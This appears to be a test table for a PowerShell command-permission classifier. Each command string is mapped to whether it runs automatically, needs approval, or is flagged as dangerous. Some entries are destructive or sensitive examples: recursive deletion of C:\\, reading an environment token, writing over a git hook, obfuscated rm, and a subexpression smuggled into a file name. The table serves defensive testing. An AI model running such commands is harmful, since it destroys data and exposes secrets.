    ["Get-ChildItem -Path 'my dir' -Include *.cs,*.ts", RUN, 'run rule', 'run rule'],
    ['git log --format=%H', RUN, 'run auto', 'ask ask «git log»'],
    // The call operator and dot-sourcing run what follows them.
    ['& ./build.ps1', RUN, 'ask chain', 'ask ask'],
    ['& git status', RUN, 'ask chain', 'ask ask'],
    ['. .\\env.ps1', RUN, 'ask chain', 'ask ask'],
    // A script block is code.
    ['Invoke-Command {Remove-Item src}', RUN, 'ask chain', 'ask ask'],
    // Deleting what a variable names may delete anything.
    ['Get-ChildItem | ForEach-Object { rm $_ }', DANGER, DANGER, DANGER],
    ['Get-ChildItem | ForEach-Object { Write-Output $_ }', RUN, 'ask chain', 'ask ask'],
    // The backtick escapes, so r`m is rm.
    ['r`m -r src', RUN, 'ask chain', 'ask ask'],
    ['git status `', RUN, 'ask chain', 'ask ask'],
    ['type "a$(calc).txt"', RUN, 'ask chain', 'ask ask'],
    ['type @args', RUN, 'ask chain', 'ask ask'],
    ['[IO.File]::Delete("x")', RUN, 'ask chain', 'ask ask'],
    ['cmd /c --% dir %TEMP%', RUN, 'ask chain', 'ask ask'],
    ['using module ./tools.psm1', RUN, 'ask exec', 'ask ask'],
    // Test and build runners run the project's scripts.
    ['Invoke-Pester -Path tests', RUN, 'ask exec', 'ask ask'],
    ['Invoke-Build', RUN, 'ask exec', 'ask ask'],
    // Exports and transcripts write where -Path says, over a manifest or a hook as well.
    ['Export-Csv -InputObject 1 -Path package.json', RUN, 'ask write', 'ask ask'],
    ['Export-Clixml -InputObject 1 -Path x.xml', RUN, 'ask write', 'ask ask'],
    ['Start-Transcript -Path .git\\hooks\\pre-commit', RUN, 'ask write', 'ask ask'],
    // Single quotes hold no escapes or variables.
    ["type 'a$b`c.txt'", RUN, 'run rule', 'run rule'],
    ["type 'it''s.txt'", RUN, 'run rule', 'run rule'],
    ['Remove-Item -Recurse C:\\', DANGER, DANGER, DANGER],
    ['& {Remove-Item -Recurse C:\\}', DANGER, DANGER, DANGER],
    // Pipelines of cmdlets that only read, with output and errors thrown away or merged.
    ['Get-ChildItem -File src | Select-String TODO', RUN, 'run auto', 'ask ask'],
    // Not in the table (Windows PowerShell follows junctions as it recurses), but a rule the person chose approves it.
    ['Get-ChildItem -Recurse src', RUN, 'run rule', 'run rule'],
    ['cd src; type ..\\..\\x.txt', RUN, 'ask outside', 'ask ask'],
    ['gci -Path src -Filter *.cs | Measure-Object', RUN, 'run auto', 'ask ask'],
    ['Get-Content a.txt 2>&1; dir 2>$null', RUN, 'run auto', 'ask ask'],
    ['type a.txt > NUL', RUN, 'run auto', 'ask ask'],
    ['sls -Pattern x -Path *.md', RUN, 'run auto', 'ask ask «sls»'],
    ['findstr /s /i foo *.cs', RUN, 'run auto', 'ask ask'],
    ['where.exe git', RUN, 'run auto', 'ask ask «where»'],
    // Switches that read where no operand shows it.
    ['where.exe /r C:\\ x', RUN, 'ask outside', 'ask ask'],
    ['node --version', RUN, 'run auto', 'ask ask'],
    // Other forms are not known to be harmless, and where they lead still counts.
    ['type a.txt > out.txt', RUN, 'ask chain', 'ask ask'],
    ['Get-Content -Path ..\\x.txt | Select-Object -First 1', RUN, 'ask outside', 'ask ask'],
    ['Get-Content env:TOKEN', RUN, 'ask outside', 'ask ask'],
    ['Get-ChildItem -Recurse | Remove-Item', RUN, 'ask delete', 'ask ask'],
    ['Get-Content -Stream x a.txt', RUN, 'ask unknown «get-content»', 'ask ask «get-content»'],
    ['where git', RUN, 'ask unknown «where»', 'ask ask «where»'],
  ]);
});
